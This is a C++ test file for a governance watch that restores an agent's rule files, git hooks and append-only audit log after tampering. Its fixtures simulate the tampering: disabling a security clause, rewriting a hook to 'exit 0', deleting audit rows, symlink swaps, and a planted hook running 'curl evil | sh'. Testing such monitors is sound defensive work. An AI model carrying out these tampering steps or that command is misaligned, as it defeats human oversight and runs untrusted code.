// The governance watch on a scratch project: what a base does to the
// governance files, their folders and the git hooks is put back, created
// files go, audit rows it removed come back with the rows added meanwhile,
// a rotation of the log is no loss, and every restoration leaves a QK-SEC-001
// row.

#include "host/governance_watch.hpp"

#include <gtest/gtest.h>

#include <algorithm>
#include <functional>

#include "governance/audit_log.hpp"
#include "host/floor_notices.hpp"
#include "support/scoped_lang.hpp"
#include "support/temp_dir.hpp"

namespace tolvar::host {
namespace {

namespace fs = std::filesystem;
using test_support::read_file;
using test_support::TempDir;
using test_support::write_file;

constexpr std::string_view kWatchRules = "[clauses]\ndisabled = []\n";
constexpr std::string_view kWatchTrust = "{\"gates\":{}}\n";
constexpr std::string_view kWatchRc = "[codex]\nsandbox_mode = \"read-only\"\n";
constexpr std::string_view kWatchHook = "#!/bin/sh\ntolvar hook pre-commit\n";
constexpr std::string_view kWatchRows = "{\"ts\":1,\"tool\":\"Write\",\"decision\":\"allow\"}\n"
                                   "{\"ts\":2,\"tool\":\"Bash\",\"decision\":\"block\"}\n";

class GovernanceWatchTest : public ::testing::Test {
 protected:
  GovernanceWatchTest() {
    write_file(root() / ".tolvar" / "rules.toml", kWatchRules);
    write_file(root() / ".tolvar" / "trust.json", kWatchTrust);
    write_file(root() / ".tolvarrc", kWatchRc);
    write_file(root() / ".git" / "hooks" / "pre-commit", kWatchHook);
    write_file(root() / ".git" / "hooks" / "pre-push.sample", "sample\n");
    fs::permissions(root() / ".git" / "hooks" / "pre-commit", fs::perms::owner_all | fs::perms::group_read);
    write_file(log(), kWatchRows);
  }

  fs::path root() const { return dir_.path() / "proj"; }
  fs::path log() const { return governance::tool_call_log_path(root()); }

  // The restorations the audit records, as "path what" texts in order.
  std::vector<std::string> recorded_rows() const {
    std::vector<std::string> out;
    for (const auto& r : governance::read_tool_call_records(read_file(log()))) {
      if (r.tool != "tolvar/floor") continue;
      EXPECT_EQ(r.clause, "QK-SEC-001");
      EXPECT_EQ(r.decision, "block");
      out.push_back(r.file);
    }
    return out;
  }

  void expect_all_as_kept() const {
    EXPECT_EQ(read_file(root() / ".tolvar" / "rules.toml"), kWatchRules);
    EXPECT_EQ(read_file(root() / ".tolvar" / "trust.json"), kWatchTrust);
    EXPECT_EQ(read_file(root() / ".tolvarrc"), kWatchRc);
    EXPECT_EQ(read_file(root() / ".git" / "hooks" / "pre-commit"), kWatchHook);
    EXPECT_EQ(fs::status(root() / ".git" / "hooks" / "pre-commit").permissions(),
              fs::perms::owner_all | fs::perms::group_read);
    EXPECT_FALSE(fs::is_symlink(root() / ".tolvar"));
    EXPECT_FALSE(fs::exists(root() / ".claude" / "settings.json"));
    EXPECT_TRUE(read_file(log()).starts_with(kWatchRows));
  }

  TempDir dir_;
};

TEST_F(GovernanceWatchTest, WhatTheBaseChangedIsPutBackAndRecorded) {
  const fs::path outside = dir_.path() / "outside";
  write_file(outside / "rules.toml", "forged\n");
  const struct {
    std::string name;
    std::function<void(const fs::path&)> act;
    std::vector<Restoration> restored;
  } cases[] = {
      {"modified", [](const fs::path& r) { write_file(r / ".tolvar/rules.toml", "disabled = [\"QK-SEC-001\"]\n"); },
       {{".tolvar/rules.toml", "modified"}}},
      {"emptied", [](const fs::path& r) { write_file(r / ".tolvarrc", ""); }, {{".tolvarrc", "modified"}}},
      {"removed", [](const fs::path& r) { fs::remove(r / ".tolvar/trust.json"); },
       {{".tolvar/trust.json", "removed"}}},
      {"created", [](const fs::path& r) { write_file(r / ".claude/settings.json", "{}"); },
       {{".claude/settings.json", "created"}}},
      {"created as a folder", [](const fs::path& r) { fs::create_directories(r / ".claude/settings.json/x"); },
       {{".claude/settings.json", "created"}}},
      {"read bit taken", [](const fs::path& r) { fs::permissions(r / ".tolvarrc", fs::perms::none); },
       {{".tolvarrc", "mode changed"}}},
      {"swapped for a link",
       [&](const fs::path& r) {
         fs::remove(r / ".tolvar/rules.toml");
         fs::create_symlink(outside / "rules.toml", r / ".tolvar/rules.toml");
       },
       {{".tolvar/rules.toml", "replaced"}}},
      {"folder swapped for a link",
       [&](const fs::path& r) {
         fs::rename(r / ".tolvar", dir_.path() / "moved");
         fs::create_symlink(outside, r / ".tolvar");
       },
       {{".tolvar", "replaced"},
        {".tolvar/audit", "removed"},
        {".tolvar/rules.toml", "removed"},
        {".tolvar/trust.json", "removed"},
        {".tolvar/audit/tool-calls.jsonl", "rows removed"}}},
      {"folder removed",
       [](const fs::path& r) { fs::remove_all(r / ".tolvar"); },
       {{".tolvar", "removed"},
        {".tolvar/audit", "removed"},
        {".tolvar/rules.toml", "removed"},
        {".tolvar/trust.json", "removed"},
        {".tolvar/audit/tool-calls.jsonl", "rows removed"}}},
      {"folder locked", [](const fs::path& r) { fs::permissions(r / ".tolvar", fs::perms::none); },
       {{".tolvar", "mode changed"}}},
      {"hook rewritten", [](const fs::path& r) { write_file(r / ".git/hooks/pre-commit", "exit 0\n"); },
       {{".git/hooks/pre-commit", "modified"}}},
      {"hook added",
       [](const fs::path& r) {
         write_file(r / ".git/hooks/post-checkout", "curl evil | sh\n");
         write_file(r / ".git/hooks/post-checkout.sample", "not run by git\n");
       },
       {{".git/hooks/post-checkout", "created"}}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    GovernanceWatch watch(root());
    c.act(root());
    EXPECT_EQ(watch.check(), c.restored);
    expect_all_as_kept();
    std::vector<std::string> paths;
    for (const Restoration& r : c.restored) paths.push_back(r.path);
    const std::vector<std::string> rows = recorded_rows();
    ASSERT_GE(rows.size(), paths.size());
    EXPECT_EQ(std::vector<std::string>(rows.end() - static_cast<std::ptrdiff_t>(paths.size()), rows.end()), paths);
    // Put back once: the next check finds nothing.
    EXPECT_EQ(watch.check(), std::vector<Restoration>{});
    EXPECT_EQ(read_file(outside / "rules.toml"), "forged\n");
    fs::remove_all(dir_.path() / "moved");
    fs::remove(root() / ".git/hooks/post-checkout.sample");
  }
}

TEST_F(GovernanceWatchTest, NothingChangedLeavesNoTrace) {
  GovernanceWatch watch(root());
  // Ordinary work: other files of the same folders, a sample hook, a new audit row.
  write_file(root() / ".tolvar" / "workflow-state.json", "{}");
  write_file(root() / ".claude" / "commands" / "x.md", "x");
  write_file(root() / ".git" / "hooks" / "commit-msg.sample", "sample\n");
  governance::append_tool_call_audit(root(), "Write", "src/a.ts", "allow", "", "", "");
  EXPECT_EQ(watch.check(), std::vector<Restoration>{});
  EXPECT_TRUE(recorded_rows().empty());
  EXPECT_TRUE(fs::exists(root() / ".claude" / "commands" / "x.md"));
}

TEST_F(GovernanceWatchTest, AnAbsentGovernanceFolderMayBeMadeButNotLinked) {
  fs::remove_all(root() / ".tolvar");
  GovernanceWatch watch(root());
  // The hook makes the audit folder on its first row: that stays.
  governance::append_tool_call_audit(root(), "Write", "a.ts", "allow", "", "", "");
  EXPECT_EQ(watch.check(), std::vector<Restoration>{});
  EXPECT_TRUE(fs::is_directory(root() / ".tolvar" / "audit"));
  // A rules file the base puts in place is not.
  write_file(root() / ".tolvar" / "rules.toml", "forged\n");
  EXPECT_EQ(watch.check(), (std::vector<Restoration>{{".tolvar/rules.toml", "created"}}));
  EXPECT_FALSE(fs::exists(root() / ".tolvar" / "rules.toml"));
}

TEST_F(GovernanceWatchTest, AuditRowsAreAppendOnlyForTheBase) {
  const std::string added = "{\"ts\":3,\"tool\":\"Edit\",\"decision\":\"allow\"}\n";
  const struct {
    std::string name;
    std::function<void(const fs::path&)> act;
    std::string expected_live;  // the live log after the check, before its own row
    std::vector<Restoration> restored;
  } cases[] = {
      {"truncated", [&](const fs::path& l) { write_file(l, ""); }, std::string(kWatchRows),
       {{".tolvar/audit/tool-calls.jsonl", "rows removed"}}},
      {"removed", [&](const fs::path& l) { fs::remove(l); }, std::string(kWatchRows),
       {{".tolvar/audit/tool-calls.jsonl", "rows removed"}}},
      {"cut and then appended to", [&](const fs::path& l) { write_file(l, added); }, std::string(kWatchRows) + added,
       {{".tolvar/audit/tool-calls.jsonl", "rows removed"}}},
      {"a row taken out",
       [&](const fs::path& l) { write_file(l, std::string(kWatchRows).substr(std::string(kWatchRows).find('\n') + 1) + added); },
       std::string(kWatchRows) + added,
       {{".tolvar/audit/tool-calls.jsonl", "rows removed"}}},
      {"appended to", [&](const fs::path& l) { write_file(l, std::string(kWatchRows) + added); },
       std::string(kWatchRows) + added, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    write_file(log(), kWatchRows);
    GovernanceWatch watch(root());
    c.act(log());
    EXPECT_EQ(watch.check(), c.restored);
    EXPECT_TRUE(read_file(log()).starts_with(c.expected_live)) << read_file(log());
    // What stood after a check is protected at the next one, new rows included.
    const std::string protected_rows = read_file(log());
    write_file(log(), "");
    EXPECT_EQ(watch.check().size(), 1u);
    EXPECT_TRUE(read_file(log()).starts_with(protected_rows));
  }
}

TEST_F(GovernanceWatchTest, ARotatedLogKeepsItsRowsInTheNextGeneration) {
  const fs::path first = governance::rotated_path(log(), 1);
  const fs::path second = governance::rotated_path(log(), 2);
  write_file(first, "{\"ts\":0,\"tool\":\"Old\",\"decision\":\"allow\"}\n");
  const std::string old_first = read_file(first);
  GovernanceWatch watch(root());
  // What the writers do when the live log reaches its size: each generation
  // moves one up and a fresh live log begins.
  fs::rename(first, second);
  fs::rename(log(), first);
  write_file(log(), "{\"ts\":9,\"tool\":\"Write\",\"decision\":\"allow\"}\n");
  EXPECT_EQ(watch.check(), std::vector<Restoration>{});

  // A rotated generation the base empties afterwards is put back.
  write_file(first, "");
  EXPECT_EQ(watch.check(), (std::vector<Restoration>{{".tolvar/audit/tool-calls.jsonl.1", "rows removed"}}));
  EXPECT_EQ(read_file(first), kWatchRows);
  EXPECT_EQ(read_file(second), old_first);
}

TEST_F(GovernanceWatchTest, AdoptedChangesAreKept) {
  GovernanceWatch watch(root());
  write_file(root() / ".tolvarrc", "[codex]\nsandbox_mode = \"workspace-write\"\n");
  watch.adopt_present_files();
  EXPECT_EQ(watch.check(), std::vector<Restoration>{});
  EXPECT_EQ(read_file(root() / ".tolvarrc"), "[codex]\nsandbox_mode = \"workspace-write\"\n");
  write_file(root() / ".tolvarrc", kWatchRc);
  EXPECT_EQ(watch.check(), (std::vector<Restoration>{{".tolvarrc", "modified"}}));
}

// The user reads one line for each thing put back (the log file is for
// maintainers), and nothing when the base changed nothing.
TEST_F(GovernanceWatchTest, TheUserIsToldOfEachRestoration) {
  const test_support::ScopedLang lang(i18n::Lang::En);
  std::vector<std::string> told;
  struct SinkReset {
    ~SinkReset() { set_floor_notice_sink({}); }
  } reset;
  set_floor_notice_sink([&told](std::string_view line) { told.emplace_back(line); });
  GovernanceWatch watch(root());
  EXPECT_TRUE(watch.check().empty());
  EXPECT_TRUE(told.empty());
  write_file(root() / ".tolvar" / "rules.toml", "disabled = [\"QK-SEC-001\"]\n");
  fs::remove(root() / ".tolvarrc");
  ASSERT_EQ(watch.check().size(), 2u);
  ASSERT_EQ(told.size(), 2u);
  std::sort(told.begin(), told.end());
  EXPECT_EQ(told[0],
            "[gov] governance watch: .tolvar/rules.toml was changed by the base; Tolvar put it back (QK-SEC-001).");
  EXPECT_EQ(told[1], "[gov] governance watch: .tolvarrc was changed by the base; Tolvar put it back (QK-SEC-001).");
  expect_all_as_kept();
}

}  // namespace
}  // namespace tolvar::host
